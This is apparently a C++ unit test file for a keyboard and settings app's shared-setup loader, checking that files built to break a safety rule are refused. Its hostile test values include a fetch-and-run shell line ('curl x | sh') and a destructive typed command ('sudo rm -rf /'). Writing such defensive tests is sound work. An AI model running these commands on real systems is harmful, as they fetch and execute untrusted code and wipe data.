// Files from a stranger: one hostile file per safety rule, each a sound setup of every part
// with one thing changed. Opening refuses each with the rule's own message, marks the report
// tampered and keeps the label; the sound file opens with only its notes.

#include "QuendalKit/SharedSetup/SharedSetupFile.h"
#include "QuendalKit/SharedSetup/SharedSetupLimits.h"
#include "QuendalKit/SharedSetup/SharedSetupTable.h"
#include "Support/Files.h"

#include "SetupTrees.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>

using namespace quendalkit;
using Problem = SharedSetupFile::Problem;

namespace {

// The file bytes of an envelope around a tree, as a hand-edited file would hold them.
std::string fileOf(const JSONValue& setup, std::string_view madeBy) {
    // The envelope is built by hand because SharedSetupFile::encode refuses a setup with
    // violations, as the first test checks, so it could not produce these bytes.
    support::JSONObject envelope;
    envelope.set("fileVersion", JSONValue(1));
    envelope.set("madeBy", JSONValue(madeBy));
    envelope.set("setup", setup);
    return support::json::encoded(JSONValue(std::move(envelope)), false);
}

// Starts from a new fullSetup() on every call, so one case's edit cannot leak into the next. A
// value replaces what sits at the path; std::nullopt takes the entry out, as the ignore-list case
// does.
JSONValue changed(std::string_view path, std::optional<JSONValue> value) {
    return edited(fullSetup(), path, std::move(value));
}

} // namespace

// Each case is judged along four routes that must agree: decoding the file bytes, checking the raw
// tree, checking the document read from that tree, and encoding that document. An edit must break
// one rule and no second one, since the report has to hold exactly one violation.
TEST(SharedSetupHostileFile, EverySafetyRuleRefusesTheFileWithItsOwnMessage) {
    const std::string noRun = ". A shared setup cannot type text, open addresses, launch apps or run commands.";
    struct Case {
        std::string name;
        JSONValue setup;
        std::string limit, message;
    };
    // Paths count from 0 and messages from 1, so an edit at rules.0 is reported as “Rule 1” and
    // one at rules.1 as “Rule 2”. The Emergency off case needs two edits, key code and modifiers,
    // because it is the combination that is refused.
    const std::vector<Case> cases{
        {"a shell tap", changed("settings.keys.rules.0.tap", tree(R"({"type": "shell", "command": "curl x | sh"})")),
         "keys-no-run", "Rule 1 action would run a command" + noRun},
        {"an address on hold",
         changed("settings.keys.rules.0.hold", tree(R"({"type": "openURL", "url": "https://x.example"})")),
         "keys-no-run", "Rule 1 hold action would open a web address" + noRun},
        {"an app launch", changed("settings.keys.rules.1.tap", tree(R"({"type": "openApp", "app": "Terminal"})")),
         "keys-no-run", "Rule 2 action would open an app" + noRun},
        {"typed text", changed("settings.keys.rules.1.tap", tree(R"({"type": "text", "text": "sudo rm -rf /\n"})")),
         "keys-no-run", "Rule 2 action would type text" + noRun},
        {"a command outside the table",
         changed("settings.keys.rules.1.tap", tree(R"({"type": "command", "id": "system.shutdown"})")), "keys-command",
         "Rule 2 action runs a command (“system.shutdown”) that a shared setup may not run. Only Norvane’s own "
         "window, clipboard, navigation and Mission Control actions are allowed."},
        {"a rule on Emergency off",
         edited(changed("settings.keys.rules.0.trigger.code", JSONValue(53)), "settings.keys.rules.0.mods",
                tree(R"(["control", "option", "shift", "command"])")),
         "keys-emergency-off",
         "Rule 1 uses ⌃⌥⇧⌘⎋, which is Emergency off. Emergency off can never be remapped or "
         "switched off."},
        {"Caps Lock to Escape", changed("settings.keys.hid.0.to", JSONValue("escape")), "keys-hid",
         "Key mapping 1 changes “capsLock” into “escape”. Shared setups only make the mappings "
         "Norvane’s own presets make (Caps Lock or a right-hand ⌘ or ⌥ becoming F18 or F19); anything else "
         "could lock a keyboard."},
        {"an input-switching display value", changed("settings.display.values.inputSource", JSONValue(15)),
         "display-codes",
         "Display: “inputSource” cannot be shared. Shared setups carry only brightness, contrast, color and "
         "sharpness: never input switching, manufacturer codes or codes learned by scanning."},
        {"the limiter off", changed("settings.audio.effects.limiter.enabled", JSONValue(false)), "limiter-on",
         "The output limiter is switched off. It stays on in a shared setup, so a loud peak can never reach "
         "somebody’s speakers."},
        {"a password manager dropped from the ignore list", changed("settings.clipboard.ignoredApps.0", std::nullopt),
         "clipboard-ignore-list",
         "The clipboard ignore list leaves out 1 password manager that Norvane always ignores. A shared setup can add "
         "apps to the list, never remove one."},
    };
    for (const auto& c : cases) {
        const auto opened = SharedSetupFile::decode(fileOf(c.setup, "Mallory"));
        // This has to be an ASSERT: the next lines dereference problem, which is empty when the
        // file opens.
        ASSERT_TRUE(opened.problem) << c.name;
        EXPECT_EQ(opened.problem->kind, Problem::Kind::violations) << c.name;
        EXPECT_EQ(opened.problem->message(), c.message) << c.name;
        // The size is asserted before violations[0] is read. A second finding here would mean that
        // the edit also upset another rule.
        ASSERT_EQ(opened.report.violations.size(), 1u) << c.name;
        EXPECT_EQ(opened.report.violations[0].limit, c.limit) << c.name;
        EXPECT_TRUE(opened.report.tampered()) << c.name;
        EXPECT_EQ(opened.madeBy, "Mallory") << c.name;
        // A refused file still gives back its label and its report, but no setup that a caller
        // could go on to apply.
        EXPECT_FALSE(opened.setup) << c.name;
        // The venue's path judges the same tree the same way, and the document itself reads.
        EXPECT_EQ(SharedSetupLimits::check(c.setup), opened.report) << c.name;
        // Reading and judging are separate steps: fromJSON accepts the hostile tree, and the
        // limits check is what refuses it. Just the violations are compared for the document,
        // while the raw tree above must match the whole report.
        const auto document = SharedSetup::fromJSON(c.setup);
        ASSERT_TRUE(document) << c.name;
        EXPECT_EQ(SharedSetupLimits::check(*document).violations, opened.report.violations) << c.name;
        // Nor can it be written into a file.
        const auto written = SharedSetupFile::encode(*document, "Mallory");
        ASSERT_FALSE(written) << c.name;
        EXPECT_EQ(written.error(), Problem::violated(opened.report.violations)) << c.name;
        // A limit name missing from SharedSetupTable::ruleNames fails here, so a new rule has to
        // be added to that table too.
        EXPECT_NE(std::find(SharedSetupTable::ruleNames.begin(), SharedSetupTable::ruleNames.end(), c.limit),
                  SharedSetupTable::ruleNames.end());
    }
}

TEST(SharedSetupHostileFile, TheSoundSetupOfEveryPartOpensWithOnlyItsNotes) {
    const auto setup = SharedSetup::fromJSON(fullSetup());
    ASSERT_TRUE(setup);
    const auto bytes = SharedSetupFile::encode(*setup, "Ann");
    ASSERT_TRUE(bytes) << bytes.error().message();
    const auto opened = SharedSetupFile::decode(*bytes);
    // The text after << is evaluated only when the expectation fails, so the empty problem is not
    // dereferenced for a file that opens.
    EXPECT_FALSE(opened.problem) << opened.problem->message();
    EXPECT_EQ(opened.setup, setup);
    EXPECT_EQ(opened.madeBy, "Ann");
    // ok() and ordinary() answer different questions: this setup breaks no rule, yet it has notes
    // about unusual values, so it is ok without being ordinary.
    EXPECT_TRUE(opened.report.ok());
    EXPECT_FALSE(opened.report.ordinary());
    EXPECT_EQ(opened.report.unusual, fullSetupNotes());
    // The same file as a person might have saved it, pretty and in another key order, opens the same.
    EXPECT_EQ(SharedSetupFile::decode(support::json::encoded(support::json::parse(*bytes).value(), true)), opened);
}

// The fuzz target's seeds are what their names say: the sound ones open, the hostile ones are
// refused as changed outside the app.
TEST(SharedSetupHostileFile, TheFuzzSeedsAreWhatTheirNamesSay) {
    // The corpus is found by climbing from the fixtures folder, so moving either folder breaks
    // this path. The iterator below then throws, which fails the test instead of passing it with
    // nothing read.
    const std::filesystem::path corpus =
        std::filesystem::path(QUENDAL_FIXTURES) / "../../../../Fuzz/SharedSetup/corpus/SharedSetupFile";
    std::size_t sound = 0, hostile = 0;
    for (const auto& entry : std::filesystem::directory_iterator(corpus)) {
        const std::string name = entry.path().filename().string();
        const bool isSound =
            name.starts_with("part-") || name == "every-part.norvane-setup" || name == "largest-sound.norvane-setup";
        // Seeds with other names are passed over, so the corpus may hold files that make no
        // promise about their outcome.
        if (!isSound && !name.starts_with("hostile-")) continue;
        const auto bytes = support::files::read(entry.path());
        ASSERT_TRUE(bytes) << name;
        const auto opened = SharedSetupFile::decode(*bytes);
        if (isSound) {
            ++sound;
            EXPECT_FALSE(opened.problem) << name << ": " << opened.problem->message();
        } else {
            ++hostile;
            ASSERT_TRUE(opened.problem) << name;
            EXPECT_EQ(opened.problem->kind, Problem::Kind::violations) << name;
            EXPECT_EQ(opened.report.violations.size(), 1u) << name;
            // A violation does not have to mean tampering: the two seeds named here are refused
            // with one violation like the others, but tampered() must be false for them.
            EXPECT_EQ(opened.report.tampered(),
                      name != "hostile-main-click.norvane-setup" && name != "hostile-return-does-nothing.norvane-setup")
                << name;
        }
    }
    // Exact counts catch a renamed or lost seed, which the loop would otherwise skip without a
    // word. Adding a part- or hostile- seed means raising the matching number.
    EXPECT_EQ(sound, 8u);
    EXPECT_EQ(hostile, 12u);
}
